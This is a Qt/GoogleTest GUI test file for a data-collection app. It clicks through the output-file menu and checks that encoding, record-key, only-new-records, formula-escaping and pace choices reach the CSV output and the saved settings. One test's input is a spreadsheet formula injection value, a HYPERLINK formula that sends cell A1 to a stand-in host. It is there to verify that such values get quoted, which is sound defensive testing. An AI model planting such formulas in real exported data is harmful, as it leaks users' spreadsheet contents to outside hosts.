// The output file's choices as a user makes them: a right click on the real window's path box
// opens its context menu, a click picks an item, with real pointer input under a window
// manager. The choice reaches the appends and the saved settings.
#include "app/frmmain.h"
#include "filebytes.h"
#include "qstringprinter.h"
#include "recordingdialogs.h"
#include "session/collectionsession.h"
#include "ui/maincontrols.h"
#include "ui/outputchoices.h"
#include "xsession.h"

#include <QAction>
#include <QApplication>
#include <QDir>
#include <QInputDialog>
#include <QLineEdit>
#include <QListWidget>
#include <QMenu>
#include <QMessageBox>
#include <QPushButton>
#include <QScrollBar>
#include <QTemporaryDir>
#include <QTimer>
#include <QtTest/QTest>

#include <gtest/gtest.h>

#include <functional>
#include <memory>

namespace vintrel {
namespace {

class OutputChoicesByHand : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(xsession::windowManagerRunning()) << "no window manager on the display (see tests/support/windowmanager.sh)";
        ASSERT_TRUE(folder.isValid());
    }

    // The window on the screen, the one the keys and clicks go to.
    static void showActive(Frmmain& window)
    {
        window.show();
        ASSERT_TRUE(QTest::qWaitForWindowExposed(&window));
        ASSERT_TRUE(xsession::activate(window.winId()));
    }

    // Opens the path box's menu with the right button and clicks item in it.
    static void pick(Frmmain& window, QAction* item)
    {
        QLineEdit* box = window.controls().Textfile;
        ASSERT_TRUE(xsession::clickAt(box->mapToGlobal(box->rect().center()), 3));
        QMenu* menu = nullptr;
        ASSERT_TRUE(QTest::qWaitFor([&] {
            menu = qobject_cast<QMenu*>(QApplication::activePopupWidget());
            return menu && menu->isVisible() && menu->actions().contains(item);
        }, 10000)) << "the path box's menu did not open";
        // The box's own edit items (undo, cut, copy, paste, ...) stay, before the choices.
        EXPECT_GT(menu->actions().indexOf(item), 5) << "the path box lost its edit items";
        ASSERT_NO_FATAL_FAILURE(clickItem(menu, item));
    }

    static void clickItem(QMenu* menu, QAction* item)
    {
        ASSERT_TRUE(xsession::clickAt(menu->mapToGlobal(menu->actionGeometry(item).center())));
        ASSERT_TRUE(QTest::qWaitFor([&] { return !QApplication::activePopupWidget(); }, 10000)) << "the menu stayed open";
    }

    QTemporaryDir folder;
    RecordingDialogs dialogs;
};

TEST_F(OutputChoicesByHand, PickedInThePathBoxMenuTheyReachTheFileAndTheSavedSettings)
{
    const QString out = QDir(folder.path()).filePath(QStringLiteral("out.csv"));
    {
        Frmmain window(folder.path(), &dialogs);
        MainControls& c = window.controls();
        c.Textfile->setText(out);
        ASSERT_NO_FATAL_FAILURE(showActive(window));
        const QRect boxBefore = c.Textfile->geometry();

        ASSERT_NO_FATAL_FAILURE(pick(window, c.menuEncoding[1]));
        EXPECT_TRUE(c.menuEncoding[1]->isChecked());
        EXPECT_FALSE(c.menuEncoding[0]->isChecked());
        EXPECT_EQ(window.session().settings().encoding, FileEncoding::Utf8);
        ASSERT_NO_FATAL_FAILURE(pick(window, c.menuSourceColumn));
        EXPECT_TRUE(window.session().settings().sourceColumn);
        EXPECT_EQ(c.Textfile->geometry(), boxBefore) << "the choices moved nothing";

        window.session().showResult(QStringLiteral("张三,男"), QStringLiteral("http://h.example/a,b"));
        QTest::mouseClick(c.CommandSave, Qt::LeftButton);
        EXPECT_EQ(readFile(out), QByteArray("\xEF\xBB\xBF") + QStringLiteral("张三,男,\"http://h.example/a,b\"\r\n").toUtf8());
        window.close();  // saves the settings
    }

    Frmmain again(folder.path(), &dialogs);
    EXPECT_TRUE(again.controls().menuEncoding[1]->isChecked());
    EXPECT_TRUE(again.controls().menuSourceColumn->isChecked());
    EXPECT_EQ(again.session().settings().encoding, FileEncoding::Utf8);
    EXPECT_TRUE(again.session().settings().sourceColumn);
}

// Only new records, its key and its stop, picked in the same menu: a record saved twice reaches
// the file once, and the choices come back with the window.
TEST_F(OutputChoicesByHand, OnlyNewRecordsPickedInTheMenuWritesARecordOnceAndIsSaved)
{
    const QString out = QDir(folder.path()).filePath(QStringLiteral("out.csv"));
    {
        Frmmain window(folder.path(), &dialogs);
        MainControls& c = window.controls();
        c.Textfile->setText(out);
        ASSERT_NO_FATAL_FAILURE(showActive(window));

        ASSERT_NO_FATAL_FAILURE(pick(window, c.menuOnlyNew));
        ASSERT_NO_FATAL_FAILURE(pick(window, c.menuStopAtKnown));
        dialogs.answers = {QStringLiteral("x"), QStringLiteral(" 1 , 3 ")};
        ASSERT_NO_FATAL_FAILURE(pick(window, c.menuRecordKey));  // a key that names no field: told
        ASSERT_EQ(dialogs.informed.size(), 1);
        ASSERT_NO_FATAL_FAILURE(pick(window, c.menuRecordKey));
        const CollectionSettings& s = window.session().settings();
        EXPECT_TRUE(s.onlyNew);
        EXPECT_TRUE(s.stopAtKnown);
        EXPECT_EQ(s.recordKey, QStringLiteral("1,3"));

        for (const QString& price : {QStringLiteral("100元"), QStringLiteral("120元")}) {
            window.session().showResult(QStringLiteral("张三,男,本科,") + price, QStringLiteral("http://h.example/a"));
            QTest::mouseClick(c.CommandSave, Qt::LeftButton);
        }
        EXPECT_EQ(readFile(out), gb18030(QStringLiteral("张三,男,本科,100元\r\n")));
        EXPECT_EQ(window.session().status(), QStringLiteral("新记录0条，已有1条：http://h.example/a"));
        window.close();  // saves the settings
    }

    Frmmain again(folder.path(), &dialogs);
    EXPECT_TRUE(again.controls().menuOnlyNew->isChecked());
    EXPECT_TRUE(again.controls().menuStopAtKnown->isChecked());
    EXPECT_EQ(again.session().settings().recordKey, QStringLiteral("1,3"));
}

// Values a spreadsheet would run as formulas: the item follows the encoding until it is clicked;
// clicked on for a GB18030 file, a record's formula and its function by @ are written after a
// quote, its signed number as it is; the choice comes back with the window.
TEST_F(OutputChoicesByHand, TheFormulaEscapePickedInTheMenuQuotesFormulasAndIsSaved)
{
    const QString out = QDir(folder.path()).filePath(QStringLiteral("out.csv"));
    {
        Frmmain window(folder.path(), &dialogs);
        MainControls& c = window.controls();
        c.Textfile->setText(out);
        ASSERT_NO_FATAL_FAILURE(showActive(window));

        EXPECT_FALSE(c.menuEscapeFormulas->isChecked()) << "GB18030 leaves values as they are";
        ASSERT_NO_FATAL_FAILURE(pick(window, c.menuEncoding[1]));
        EXPECT_TRUE(c.menuEscapeFormulas->isChecked()) << "UTF-8 escapes them";
        ASSERT_NO_FATAL_FAILURE(pick(window, c.menuEncoding[0]));
        EXPECT_FALSE(c.menuEscapeFormulas->isChecked());
        ASSERT_NO_FATAL_FAILURE(pick(window, c.menuEscapeFormulas));
        EXPECT_TRUE(c.menuEscapeFormulas->isChecked());
        EXPECT_EQ(window.session().settings().escapeFormulas, std::optional(true));

        window.session().showResult(QStringLiteral("张三,=HYPERLINK(\"http://h.example/?\"&A1;\"点击\"),-5,@x,"),
                                    QStringLiteral("http://h.example/a"));
        QTest::mouseClick(c.CommandSave, Qt::LeftButton);
        EXPECT_EQ(readFile(out), gb18030(QStringLiteral("张三,'=HYPERLINK(\"http://h.example/?\"&A1;\"点击\"),-5,'@x,\r\n")));
        window.close();  // saves the settings
    }

    Frmmain again(folder.path(), &dialogs);
    EXPECT_TRUE(again.controls().menuEscapeFormulas->isChecked());
    EXPECT_EQ(again.session().settings().escapeFormulas, std::optional(true));
    EXPECT_EQ(again.session().settings().encoding, FileEncoding::Gb18030);
}

// Once the program's own modal box of type Box has the keyboard (a user's keys then reach it),
// act on it. The poll ends with the returned timer.
template <typename Box>
std::unique_ptr<QTimer> whenBoxHasTheKeyboard(std::function<void(Box*)> act)
{
    auto poll = std::make_unique<QTimer>();
    QTimer* timer = poll.get();
    QObject::connect(timer, &QTimer::timeout, timer, [timer, act] {
        auto* box = qobject_cast<Box*>(QApplication::activeModalWidget());
        if (!box || !box->isVisible() || QApplication::activeWindow() != box)
            return;
        timer->stop();
        act(box);
    });
    timer->start(20);
    return poll;
}

// Replaces the text of the input box that has the keyboard with text, and presses Enter.
void typeAnswer(const QString& text)
{
    ASSERT_TRUE(xsession::pressKeys({QStringLiteral("ctrl+a")}));
    ASSERT_TRUE(xsession::typeText(text));
    ASSERT_TRUE(xsession::pressKeys({QStringLiteral("Return")}));
}

// The key of only new records asked for with the program's own boxes: a key that names a
// column the field list's records do not have (three labels cut records of two columns, the last
// one only ends a record) is refused in a box that says so, and the key stays; one that fits is
// taken.
TEST_F(OutputChoicesByHand, ARecordKeyPastTheRecordsColumnsIsRefusedInABoxAndOneThatFitsIsTaken)
{
    Frmmain window(folder.path());
    MainControls& c = window.controls();
    c.List1->addItems({QStringLiteral("姓名："), QStringLiteral("性别："), QStringLiteral("学历：")});
    ASSERT_NO_FATAL_FAILURE(showActive(window));

    QString asked;
    QString told;
    std::unique_ptr<QTimer> informationBox;
    const std::unique_ptr<QTimer> tooFar = whenBoxHasTheKeyboard<QInputDialog>([&](QInputDialog* box) {
        asked = box->labelText();
        typeAnswer(QStringLiteral("3"));
        informationBox = whenBoxHasTheKeyboard<QMessageBox>([&](QMessageBox* message) {
            told = message->text();
            ASSERT_TRUE(xsession::pressKeys({QStringLiteral("Return")}));
        });
    });
    ASSERT_NO_FATAL_FAILURE(pick(window, c.menuRecordKey));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !told.isEmpty() && !QApplication::activeModalWidget(); }, 10000))
        << "no information box was answered";
    EXPECT_EQ(asked, recordKeyPrompt());
    EXPECT_EQ(told, QStringLiteral("记录的键中的第3列不存在：这个字段列表的记录只有2列"));
    EXPECT_EQ(window.session().settings().recordKey, QString());
    EXPECT_EQ(c.menuRecordKey->text(), QStringLiteral("记录的键：整条记录(&J)…"));

    told.clear();
    const std::unique_ptr<QTimer> fits = whenBoxHasTheKeyboard<QInputDialog>([&](QInputDialog*) {
        typeAnswer(QStringLiteral("2"));
        // Answered should one open, so that the test fails instead of waiting for it.
        informationBox = whenBoxHasTheKeyboard<QMessageBox>([&](QMessageBox* message) {
            told = message->text();
            ASSERT_TRUE(xsession::pressKeys({QStringLiteral("Return")}));
        });
    });
    ASSERT_NO_FATAL_FAILURE(pick(window, c.menuRecordKey));
    ASSERT_TRUE(QTest::qWaitFor([&] { return window.session().settings().recordKey == QStringLiteral("2"); }, 10000));
    EXPECT_EQ(c.menuRecordKey->text(), QStringLiteral("记录的键：第2个字段(&J)…"));
    EXPECT_EQ(told, QString()) << "a key that fits is taken without a word";
}

// The pace, where the delay is set: a right click on the delay bar asks for it; a text that is
// no number of seconds is told and changes nothing; the pace comes back with the window.
TEST_F(OutputChoicesByHand, APaceSetOnTheDelayBarIsKeptAndSaved)
{
    {
        Frmmain window(folder.path(), &dialogs);
        QScrollBar* bar = window.controls().HScroll1;
        ASSERT_NO_FATAL_FAILURE(showActive(window));
        dialogs.answers = {QStringLiteral("soon"), QStringLiteral("1.5")};
        for (int pick = 0; pick < 2; ++pick) {
            const int delay = bar->value();
            ASSERT_TRUE(xsession::clickAt(bar->mapToGlobal(bar->rect().center()), 3));
            QMenu* menu = nullptr;
            ASSERT_TRUE(QTest::qWaitFor([&] {
                menu = qobject_cast<QMenu*>(QApplication::activePopupWidget());
                return menu && menu->isVisible() && menu->objectName() == QStringLiteral("HScroll1Menu");
            }, 10000)) << "the delay bar's menu did not open";
            ASSERT_NO_FATAL_FAILURE(clickItem(menu, menu->actions().first()));
            EXPECT_EQ(bar->value(), delay) << "the right click moved the delay";
        }
        EXPECT_EQ(dialogs.informed.size(), 1);
        EXPECT_EQ(window.session().settings().paceMs, 1500);
        window.close();  // saves the settings
    }
    Frmmain again(folder.path(), &dialogs);
    EXPECT_EQ(again.session().settings().paceMs, 1500);
}

}  // namespace
}  // namespace vintrel
